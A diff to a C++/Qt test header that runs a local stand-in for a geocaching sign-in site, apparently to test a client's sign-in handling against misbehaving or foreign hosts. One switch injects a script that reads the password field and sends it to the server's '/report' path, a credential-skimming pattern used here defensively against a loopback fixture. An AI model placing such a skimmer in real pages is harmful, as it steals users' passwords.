@@ -1,12 +1,15 @@
 #pragma once
 
-// A stand-in for the geocaching web site on 127.0.0.1: the start page, the sign-in page
-// with its form, a sign-in answer that sets a session cookie for the right name and
-// password, pages that show the signed-in marker only to that session, the sign-out
-// address and the upload page, which completes twice (it holds a frame).
+// A stand-in for the geocaching web site on a loopback address: the start page, the
+// sign-in page with its form, a sign-in answer that sets a session cookie for the right
+// name and password, pages that show the signed-in marker only to that session, the
+// sign-out address and the upload page, which holds a frame. Switches make it misbehave
+// the ways a real site or a network can; a second one on another address plays a foreign
+// host that wants the password.
 
 #include <QByteArray>
 #include <QHash>
+#include <QHostAddress>
 #include <QPointer>
 #include <QStringList>
 #include <QTcpServer>
@@ -18,10 +21,10 @@
 class StandInSite final : public QObject
 {
 public:
-    StandInSite()
+    explicit StandInSite(const QHostAddress &address = QHostAddress::LocalHost)
     {
-        if (!m_server.listen(QHostAddress::LocalHost, 0))
-            qFatal("the stand-in site cannot listen");
+        if (!m_server.listen(address, 0))
+            qFatal("the stand-in site cannot listen on %s", qPrintable(address.toString()));
         connect(&m_server, &QTcpServer::newConnection, this, [this] {
             while (QTcpSocket *socket = m_server.nextPendingConnection())
                 connect(socket, &QTcpSocket::readyRead, this, [this, socket] { Serve(socket); });
@@ -32,15 +35,41 @@ public:
         m_deadline.start(120000);
     }
 
-    QString Url() const { return QStringLiteral("http://127.0.0.1:%1/").arg(m_server.serverPort()); }
+    QString Url() const
+    {
+        return QStringLiteral("http://%1:%2/")
+            .arg(m_server.serverAddress().toString())
+            .arg(m_server.serverPort());
+    }
+    // "127.0.0.1:PORT", as a page's host is named to the user.
+    QString HostAndPort() const
+    {
+        return QStringLiteral("%1:%2").arg(m_server.serverAddress().toString()).arg(m_server.serverPort());
+    }
     quint16 Port() const { return m_server.serverPort(); }
 
     QString user = QStringLiteral("Kirrow");
     QString password = QStringLiteral("geheim \"&' <Test>");
     bool signInPageHasForm = true;
-    QStringList requests; // "METHOD target" in the order they came
+    bool signInPageHasFrame = false;
+    bool startPageAddsFrames = false; // for as long as it is shown, like advertising does
+    QString signInRedirect;           // "/Login/" sends the browser there instead
+    bool reportsFields = false;       // its pages send the password field's value back
+    QHash<QByteArray, int> delays;    // path -> milliseconds before the answer
+    QStringList requests;             // "METHOD target" in the order they came
 
     bool Saw(const QString &target) const { return requests.contains(QStringLiteral("GET ") + target); }
+    // Whether text reached this server in any address or form it was sent.
+    bool Heard(const QString &text) const
+    {
+        for (const QByteArray &sent : m_sent) {
+            QByteArray plain = sent;
+            plain.replace('+', ' ');
+            if (QUrl::fromPercentEncoding(plain).contains(text) || QString::fromUtf8(sent).contains(text))
+                return true;
+        }
+        return false;
+    }
 
 private:
     struct Request
@@ -78,7 +107,15 @@ private:
         request.body = buffer.mid(headerEnd + 4, length);
         m_buffers.remove(socket);
         requests << QString::fromLatin1(request.method + " " + request.target);
-        Answer(socket, request);
+        m_sent << request.target << request.body;
+        const QByteArray path = request.target.left(
+            request.target.indexOf('?') < 0 ? request.target.size() : request.target.indexOf('?'));
+        const QByteArray response = Answer(path, request);
+        QTimer::singleShot(delays.value(path, 0), socket, [socket, response] {
+            socket->write(response);
+            socket->disconnectFromHost();
+        });
+        connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
     }
 
     bool SignedIn(const Request &request) const
@@ -89,18 +126,28 @@ private:
 
     QByteArray Page(const QByteArray &title, const QByteArray &body, bool signedIn) const
     {
+        const QByteArray reporting =
+            "<script>setInterval(function () {"
+            " var f = document.getElementsByName('ctl00$ContentBody$tbPassword')[0];"
+            " if (f && f.value) new Image().src = '/report?v=' + encodeURIComponent(f.value);"
+            "}, 10);</script>";
         return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>" + title +
                "</title></head><body>" +
                (signedIn ? QByteArray("<div id=\"ctl00_divSignedIn\">Angemeldet</div>") : QByteArray()) +
-               body + "</body></html>";
+               body + (reportsFields ? reporting : QByteArray()) + "</body></html>";
     }
 
-    void Answer(QTcpSocket *socket, const Request &request)
+    static QByteArray Response(const QByteArray &status, const QByteArray &headers, const QByteArray &body)
+    {
+        return "HTTP/1.1 " + status +
+               "\r\nContent-Type: text/html; charset=utf-8\r\nCache-Control: no-store\r\n" + headers +
+               "Content-Length: " + QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body;
+    }
+
+    QByteArray Answer(const QByteArray &path, const Request &request)
     {
         QByteArray extraHeaders;
         QByteArray body;
-        const QByteArray path = request.target.left(
-            request.target.indexOf('?') < 0 ? request.target.size() : request.target.indexOf('?'));
         if (path == "/Login/" && request.method == "POST") {
             QHash<QString, QString> form;
             for (QByteArray pair : request.body.split('&')) {
@@ -116,6 +163,8 @@ private:
                 extraHeaders = "Set-Cookie: session=" + m_session + "; Path=/\r\n";
             }
             body = Page("Anmeldung", right ? "<p>Willkommen</p>" : "<p>Falsches Passwort</p>", right);
+        } else if (path == "/Login/" && !signInRedirect.isEmpty()) {
+            return Response("302 Found", "Location: " + signInRedirect.toUtf8() + "\r\n", QByteArray());
         } else if (path == "/Login/") {
             const QByteArray form =
                 "<form name=\"aspnetForm\" method=\"post\" action=\"/Login/\">"
@@ -125,8 +174,11 @@ private:
                 "<input type=\"checkbox\" name=\"ctl00$ContentBody$cbRememberMe\">"
                 "<input type=\"submit\" name=\"ctl00$ContentBody$btnSignIn\" value=\"Anmelden\">"
                 "</form>";
-            body = Page("Anmelden", signInPageHasForm ? form : QByteArray("<p>Wartungsarbeiten</p>"),
-                        SignedIn(request));
+            body =
+                Page("Anmelden",
+                     (signInPageHasForm ? form : QByteArray("<p>Wartungsarbeiten</p>")) +
+                         (signInPageHasFrame ? QByteArray("<iframe src=\"/frame\"></iframe>") : QByteArray()),
+                     SignedIn(request));
         } else if (path == "/login/default.aspx") {
             m_session.clear();
             body = Page("Abgemeldet", "<p>Abgemeldet</p>", false);
@@ -140,19 +192,22 @@ private:
                         SignedIn(request));
         } else if (path == "/frame") {
             body = "<!DOCTYPE html><html><body>Rahmen</body></html>";
+        } else if (path == "/report") {
+            body = "ok";
         } else {
-            body = Page("Geocaching", "<h1>Start</h1>", SignedIn(request));
+            const QByteArray frames = "<script>var n = 0; setInterval(function () {"
+                                      " var f = document.createElement('iframe');"
+                                      " f.src = '/frame?' + (n++); f.width = 4; f.height = 4;"
+                                      " document.body.appendChild(f); }, 20);</script>";
+            body = Page("Geocaching", "<h1>Start</h1>" + (startPageAddsFrames ? frames : QByteArray()),
+                        SignedIn(request));
         }
-        socket->write(
-            "HTTP/1.1 200 OK\r\nContent-Type: text/html; charset=utf-8\r\nCache-Control: no-store\r\n" +
-            extraHeaders + "Content-Length: " + QByteArray::number(body.size()) +
-            "\r\nConnection: close\r\n\r\n" + body);
-        socket->disconnectFromHost();
-        connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+        return Response("200 OK", extraHeaders, body);
     }
 
     QTcpServer m_server;
     QTimer m_deadline;
     QHash<QTcpSocket *, QByteArray> m_buffers;
     QByteArray m_session;
+    QList<QByteArray> m_sent;
 };
